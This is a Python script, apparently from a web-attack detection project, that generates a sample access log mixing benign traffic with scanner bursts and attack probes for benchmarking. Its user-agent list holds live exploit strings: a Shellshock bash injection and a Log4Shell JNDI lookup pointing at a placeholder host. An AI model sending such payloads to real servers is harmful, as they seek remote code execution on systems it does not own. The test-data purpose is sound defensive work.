#!/usr/bin/env python3
"""Writes data/samples/access.log, the sample Combined log, from the bench corpora.

Usage: bench/make-sample.py [OUTPUT]

Deterministic: the same corpora give the same log. Most lines are ordinary
visits (pages with their assets, searches, API calls, bots); attacks from
every corpus category are interleaved as they show up on a public server:
scanner bursts from a few addresses, botnet exploit attempts, single probes.
Addresses come from the documentation and private ranges only. Benign
requests that the known-path lists name exactly are left out, so the benign
lines raise no alert with or without --known.
"""
import datetime
import glob
import os
import random
import sys

ROOT = os.path.dirname(os.path.dirname(os.path.abspath(__file__)))
CORPUS = os.path.join(ROOT, "bench", "corpus")
OUTPUT = sys.argv[1] if len(sys.argv) > 1 else os.path.join(ROOT, "data", "samples", "access.log")

rnd = random.Random(20261214)

BROWSERS = [
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 Safari/537.36",
    "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/18.1 Safari/605.1.15",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:133.0) Gecko/20100101 Firefox/133.0",
    "Mozilla/5.0 (iPhone; CPU iPhone OS 18_1 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/18.1 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.6778.81 Mobile Safari/537.36",
    "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/130.0.0.0 Safari/537.36",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 Safari/537.36 Edg/131.0.0.0",
]
BOTS = [
    "Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
    "Mozilla/5.0 (compatible; bingbot/2.0; +http://www.bing.com/bingbot.htm)",
    "Mozilla/5.0 (compatible; AhrefsBot/7.0; +http://ahrefs.com/robot/)",
    "Mozilla/5.0 (compatible; YandexBot/3.0; +http://yandex.com/bots)",
    "facebookexternalhit/1.1 (+http://www.facebook.com/externalhit_uatext.php)",
    "UptimeRobot/2.0 (http://www.uptimerobot.com/)",
]
TOOLS = ["curl/8.5.0", "python-requests/2.32.3", "Go-http-client/1.1", "okhttp/4.12.0", "Wget/1.21.4"]
ATTACK_AGENTS = [
    "sqlmap/1.8.4#stable (https://sqlmap.org)", "Mozilla/5.00 (Nikto/2.5.0) (Evasions:None) (Test:000512)",
    "Mozilla/5.0 (compatible; Nmap Scripting Engine; https://nmap.org/book/nse.html)", "Hello, World", "Mozilla/5.0 zgrab/0.x",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/83.0.4103.116 Safari/537.36",
    "python-requests/2.25.1", "curl/7.68.0", "Mozilla/5.0 (X11; Linux x86_64; rv:91.0) Gecko/20100101 Firefox/91.0",
    "() { :; }; /bin/bash -c \"id\"", "${jndi:ldap://203.0.113.9:1389/a}", "masscan/1.3 (https://github.com/robertdavidgraham/masscan)",
]
REFERERS = ["-", "-", "-", "https://www.google.com/", "https://www.bing.com/", "https://duckduckgo.com/", "https://t.co/Ab12Cd34",
            "https://www.example.com/", "https://www.example.com/blog/", "https://news.example.org/item?id=4242"]


# requests that a page makes in the background: no assets follow them
API_PREFIXES = ("/api/", "/graphql", "/g/collect", "/collect", "/tr/", "/pixel.gif", "/wp-json/", "/rest/", "/v1/", "/odata/",
                "/_api/", "/solr/", "/saml/", "/oauth", "/login/oauth2", "/track", "/r?", "/l.php", "/click", "/out?", "/redirect")


def visitor_ip():
    r = rnd.random()
    if r < 0.35:
        return "198.51.100.%d" % rnd.randint(1, 254)
    if r < 0.70:
        return "203.0.113.%d" % rnd.randint(1, 254)
    if r < 0.80:
        return "10.%d.%d.%d" % (rnd.randint(0, 255), rnd.randint(0, 255), rnd.randint(1, 254))
    if r < 0.90:
        return "172.%d.%d.%d" % (rnd.randint(16, 31), rnd.randint(0, 255), rnd.randint(1, 254))
    return "192.168.%d.%d" % (rnd.randint(0, 255), rnd.randint(1, 254))


def escape(text):
    # the server escapes backslashes and quotes inside the quoted request
    return text.replace("\\", "\\\\").replace('"', '\\"')


def read(path):
    with open(path, encoding="latin-1") as f:
        return [l for l in f.read().split("\n") if l]


def known_paths():
    paths = set()
    for name in glob.glob(os.path.join(ROOT, "data", "signatures", "known", "*")):
        if os.path.basename(name) in ("ORDER", "codref.txt"):
            continue
        for line in read(name):
            fields = line.split(" ")
            if len(fields) < 3 or fields[2] != "*":
                paths.add(fields[0])
    return paths


def main():
    known = known_paths()
    # encoded angle brackets are rare in real traffic and alert as cross-site scripting: keep them out of the benign lines
    benign = [r for r in read(os.path.join(CORPUS, "benign.txt"))
              if r not in known and "%3c" not in r.lower() and "%3e" not in r.lower()]
    attack = {}
    for line in read(os.path.join(CORPUS, "attack.txt")):
        cat, _, req = line.partition("\t")
        attack.setdefault(cat, []).append(req)

    pages = [r for r in benign if not any(r.split("?")[0].endswith(e) for e in
                                           (".js", ".css", ".png", ".jpg", ".jpeg", ".webp", ".svg", ".woff2", ".woff",
                                            ".ttf", ".ico", ".gif", ".map", ".avif", ".mp4"))]
    assets = [r for r in benign if r not in set(pages)]
    lines = []
    t = datetime.datetime(2026, 12, 14, 0, 0, 7, tzinfo=datetime.timezone.utc)

    def emit(ip, method, req, status, size, ref, ua):
        stamp = t.strftime("%d/%b/%Y:%H:%M:%S +0000")
        lines.append('%s - - [%s] "%s %s HTTP/1.1" %d %s "%s" "%s"' % (ip, stamp, method, escape(req), status, size, ref, escape(ua)))

    def tick(lo, hi):
        nonlocal t
        t += datetime.timedelta(seconds=rnd.randint(lo, hi))

    def visit():
        ip = visitor_ip()
        ua = rnd.choice(BROWSERS)
        page = rnd.choice(pages)
        method = "POST" if page.startswith(("/api/", "/wp-admin/admin-ajax", "/graphql")) and rnd.random() < 0.3 else "GET"
        status = rnd.choices([200, 301, 302, 304, 404, 500], [80, 4, 5, 6, 4, 1])[0]
        emit(ip, method, page, status, rnd.randint(800, 90000) if status == 200 else (0 if status == 304 else rnd.randint(150, 600)),
             rnd.choice(REFERERS), ua)
        if page.startswith(API_PREFIXES):
            return
        for _ in range(rnd.randint(0, 5)):
            tick(0, 1)
            asset_status = rnd.choice([200, 200, 200, 304])
            emit(ip, "GET", rnd.choice(assets), asset_status, rnd.randint(300, 250000) if asset_status == 200 else 0,
                 "https://www.example.com" + page.split("?")[0], ua)

    def bot():
        ua = rnd.choice(BOTS + TOOLS)
        emit(visitor_ip(), "GET", rnd.choice(benign), rnd.choices([200, 301, 304, 404], [85, 5, 5, 5])[0], rnd.randint(200, 50000), "-", ua)

    # scanner bursts: one address tries many things in a short time
    burst_sources = ["192.0.2.45", "192.0.2.77", "203.0.113.66", "198.51.100.250", "10.13.37.8"]
    probe_cats = ["scanner", "sensitive-file", "traversal", "webshell", "sqli", "xss", "lfi-rfi", "cmdi", "ssi-template",
                  "format-string", "nullbyte"]

    def burst():
        ip = rnd.choice(burst_sources)
        ua = rnd.choice(ATTACK_AGENTS[:5])
        cats = rnd.sample(probe_cats, rnd.randint(2, 5))
        for _ in range(rnd.randint(12, 45)):
            req = rnd.choice(attack[rnd.choice(cats)])
            emit(ip, rnd.choice(["GET", "GET", "GET", "POST", "HEAD"]), req, rnd.choices([404, 403, 400, 200, 301, 500], [55, 20, 10, 8, 4, 3])[0],
                 rnd.randint(150, 1200), "-", ua)
            tick(0, 2)

    def single():
        cat = rnd.choice(sorted(attack))
        req = rnd.choice(attack[cat])
        emit(visitor_ip() if rnd.random() < 0.6 else "192.0.2.%d" % rnd.randint(1, 254), "GET", req,
             rnd.choices([404, 403, 400, 200, 500], [50, 20, 10, 15, 5])[0], rnd.randint(150, 3000), "-", rnd.choice(ATTACK_AGENTS))

    # every category at least a few times, then a day of traffic
    plan = []
    for cat in sorted(attack):
        plan += ["single:" + cat] * 3
    plan += ["visit"] * 900 + ["bot"] * 450 + ["burst"] * 14 + ["single"] * 90
    rnd.shuffle(plan)
    for item in plan:
        if item == "visit":
            visit()
        elif item == "bot":
            bot()
        elif item == "burst":
            burst()
        elif item == "single":
            single()
        else:
            cat = item.split(":", 1)[1]
            emit("192.0.2.%d" % rnd.randint(1, 254), "GET", rnd.choice(attack[cat]), rnd.choice([400, 403, 404]),
                 rnd.randint(150, 900), "-", rnd.choice(ATTACK_AGENTS))
        tick(3, 55)

    os.makedirs(os.path.dirname(OUTPUT), exist_ok=True)
    with open(OUTPUT, "w", encoding="latin-1", newline="\n") as f:
        f.write("\n".join(lines) + "\n")
    print("%s: %d lines" % (OUTPUT, len(lines)), file=sys.stderr)


if __name__ == "__main__":
    main()
